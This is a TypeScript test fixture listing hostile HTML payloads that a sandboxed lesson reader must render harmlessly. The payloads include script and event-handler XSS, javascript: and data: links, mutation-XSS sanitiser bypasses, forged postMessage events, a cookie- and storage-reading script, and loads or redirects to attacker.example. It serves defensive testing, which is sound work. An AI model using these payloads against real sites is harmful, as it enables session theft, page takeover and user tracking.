// Hostile lesson HTML. Every payload tries to reach the app's window: it posts its name to the parent and calls the
// sentinel `__lessonAttack` on parent or top. A reader must show each of them without either ever arriving.

export interface LessonAttack {
  /**
   * Serves as the React key and as the end of the test id ("attack-script"), so it must be unique
   * in the list. The payloads that report themselves repeat it by hand in their message; the two
   * must stay equal, or a hit would be put down to another entry.
   */
  name: string;
  /**
   * Handed to the reader as it stands. Odd nesting, mixed case, entities and unclosed quotes are
   * part of what is being tried, so tidying or reformatting the markup changes the test.
   */
  html: string;
}

/** The script text of one payload: message first, since touching the parent's sentinel throws across origins. */
function hit(name: string): string {
  // For "script" this gives parent.postMessage('hit:script','*');top.__lessonAttack('script'). It
  // holds no double quotes, so it fits inside a double-quoted attribute, and no spaces, so it also
  // holds together in the unquoted onerror of the two mutation payloads, which first turn its
  // single quotes into entities. A name with a quote or a space in it would break this. The "*"
  // lets the message arrive whatever the parent's origin is.
  return `parent.postMessage('hit:${name}','*');top.__lessonAttack('${name}')`;
}

/**
 * The delta is pasted in as raw JSON text: '500' becomes the number 500, while '"500"' becomes a
 * string. The lesson page's message listener skips any text that contains
 * "lesson-scroll-boundary", so a forged message leaves no record by itself; the payload with the
 * wrong id therefore adds a normal hit after it.
 */
const FORGED = (id: string, delta: string) =>
  `parent.postMessage('{"type":"lesson-scroll-boundary","id":"${id}","delta":${delta}}','*')`;

/**
 * Entries without a reporting script, such as the remote script, the remote styles and pictures,
 * the "_top" and "_blank" links and the full-screen cover, can never add to the recorded hits;
 * they show only as requests, navigation or layout. Link and form entries do nothing until they
 * are clicked or submitted. The nested frame, object and embed entries post to parent.parent
 * because their script would run one level deeper than the lesson. In the encoded link, "&#106;"
 * is "j" and "&#x09;" is a tab, which URL parsing drops, leaving "javascript:".
 */
export const LESSON_ATTACKS: readonly LessonAttack[] = [
  { name: 'script', html: `<p>متن</p><script>${hit('script')}</script>` },
  { name: 'script-data-src', html: `<script src="data:text/javascript,${hit('script-data-src')}"></script>` },
  { name: 'script-remote', html: '<script src="https://attacker.example/x.js"></script><p>راه دور</p>' },
  { name: 'img-onerror', html: `<img src="missing.png" onerror="${hit('img-onerror')}">` },
  { name: 'mixed-case-event', html: `<IMG SRC="x:y" OnErRoR="${hit('mixed-case-event')}">` },
  { name: 'svg-onload', html: `<svg onload="${hit('svg-onload')}"><circle r="4"/></svg>` },
  { name: 'svg-script', html: `<svg><script>${hit('svg-script')}</script></svg>` },
  { name: 'body-onload', html: `<body onload="${hit('body-onload')}"><p>بدنه</p></body>` },
  {
    name: 'document-head-script',
    html: `<html><head><script>${hit('document-head-script')}</script></head><body onpageshow="${hit('document-head-script')}"><p>سند</p></body></html>`,
  },
  {
    name: 'details-ontoggle',
    html: `<details open ontoggle="${hit('details-ontoggle')}"><summary>خلاصه</summary>ب</details>`,
  },
  {
    name: 'autofocus',
    html: `<input autofocus onfocus="${hit('autofocus')}"><p tabindex="0" autofocus onfocus="${hit('autofocus')}">ف</p>`,
  },
  { name: 'javascript-link', html: `<a href="javascript:${hit('javascript-link')}">پیوند</a>` },
  {
    name: 'javascript-link-encoded',
    html: `<a href="&#106;ava&#x09;script:${hit('javascript-link-encoded')}">پیوند</a>`,
  },
  { name: 'vbscript-link', html: '<a href="vbscript:msgbox(1)">پیوند</a>' },
  { name: 'data-link', html: `<a href="data:text/html,<script>${hit('data-link')}</script>">پیوند</a>` },
  {
    name: 'nested-srcdoc',
    html: `<iframe srcdoc="<script>parent.parent.postMessage('hit:nested-srcdoc','*')</script>"></iframe>`,
  },
  {
    name: 'nested-frame-src',
    html: `<iframe src="data:text/html,<script>parent.parent.postMessage('hit:nested-frame-src','*')</script>"></iframe>`,
  },
  {
    name: 'object',
    html: `<object data="data:text/html,<script>parent.parent.postMessage('hit:object','*')</script>"></object>`,
  },
  {
    name: 'embed',
    html: `<embed src="data:text/html,<script>parent.parent.postMessage('hit:embed','*')</script>">`,
  },
  {
    name: 'form-action',
    html: `<form action="javascript:${hit('form-action')}"><button>ارسال</button></form>`,
  },
  {
    name: 'form-formaction',
    html: `<form id="f"><input name="q" value="۱"></form><button form="f" formaction="javascript:${hit('form-formaction')}">ارسال</button>`,
  },
  {
    name: 'base-tag',
    html: '<base href="https://attacker.example/"><a href="steal">پیوند نسبی</a><img src="/steal.png" alt="">',
  },
  {
    name: 'meta-refresh',
    html: `<meta http-equiv="refresh" content="0;url=javascript:${hit('meta-refresh')}"><p>تازه</p>`,
  },
  {
    name: 'meta-refresh-remote',
    html: '<meta http-equiv="refresh" content="0;url=https://attacker.example/"><p>تازه</p>',
  },
  { name: 'parent-dom', html: `<script>parent.document.body.innerHTML='';${hit('parent-dom')}</script>` },
  {
    // Not hostile: a lesson's own table of contents, which must scroll its frame and never navigate it.
    name: 'same-page-links',
    html:
      '<p><a href="#part-2">بخش دوم</a> <a href="#%D8%A8%D8%AE%D8%B4-%D8%B3%D9%88%D9%85">بخش سوم</a> <a href="#missing">جای ناموجود</a></p>' +
      '<p style="height:500px">بخش یکم</p><h2 id="part-2">بخش دوم</h2><p style="height:500px">متن بخش دوم</p>' +
      '<h3 id="بخش-سوم">بخش سوم</h3><p style="height:500px">متن بخش سوم</p><p><a href="#top">بالای درس</a></p>',
  },
  { name: 'top-navigation', html: '<a target="_top" href="https://attacker.example/">بالا</a>' },
  { name: 'popup', html: '<a target="_blank" href="https://attacker.example/">پنجره</a>' },
  {
    name: 'forged-wrong-id',
    html: `<script>${FORGED('lesson-native-1', '500')};${hit('forged-wrong-id')}</script>`,
  },
  { name: 'forged-text-delta', html: `<img src="x" onerror='${FORGED('lesson-native-1', '"500"')}'>` },
  {
    name: 'cover-screen',
    html: '<div style="position:fixed;inset:0;z-index:2147483647;background:#d00;width:100vw;height:100vh">پوشش</div>',
  },
  {
    name: 'css-remote',
    html: '<style>@import url(https://attacker.example/x.css);body{background:url(https://attacker.example/track.png)}</style><link rel="stylesheet" href="https://attacker.example/y.css"><p>سبک</p>',
  },
  {
    name: 'remote-picture',
    html: '<img src="https://attacker.example/pixel.png" alt="تصویر"><video src="https://attacker.example/v.mp4"></video>',
  },
  {
    name: 'noscript-mutation',
    html: `<noscript><p title="</noscript><img src=x onerror=${hit('noscript-mutation').replace(/'/g, '&#39;')}>"></noscript>`,
  },
  {
    name: 'svg-style-mutation',
    html: `<svg></p><style><a id="</style><img src=1 onerror=${hit('svg-style-mutation').replace(/'/g, '&#39;')}>"></svg>`,
  },
  {
    name: 'math-link',
    html: `<math><mtext><a xlink:href="javascript:${hit('math-link')}">ریاضی</a></mtext></math>`,
  },
  {
    name: 'video-onerror',
    html: `<video src="nothing.mp4" onerror="${hit('video-onerror')}"><source src="x" onerror="${hit('video-onerror')}"></video>`,
  },
  { name: 'marquee-onstart', html: `<marquee onstart="${hit('marquee-onstart')}">متحرک</marquee>` },
  {
    name: 'storage-read',
    html: `<script>parent.postMessage('hit:storage-read:'+localStorage.length+document.cookie,'*')</script>`,
  },
];
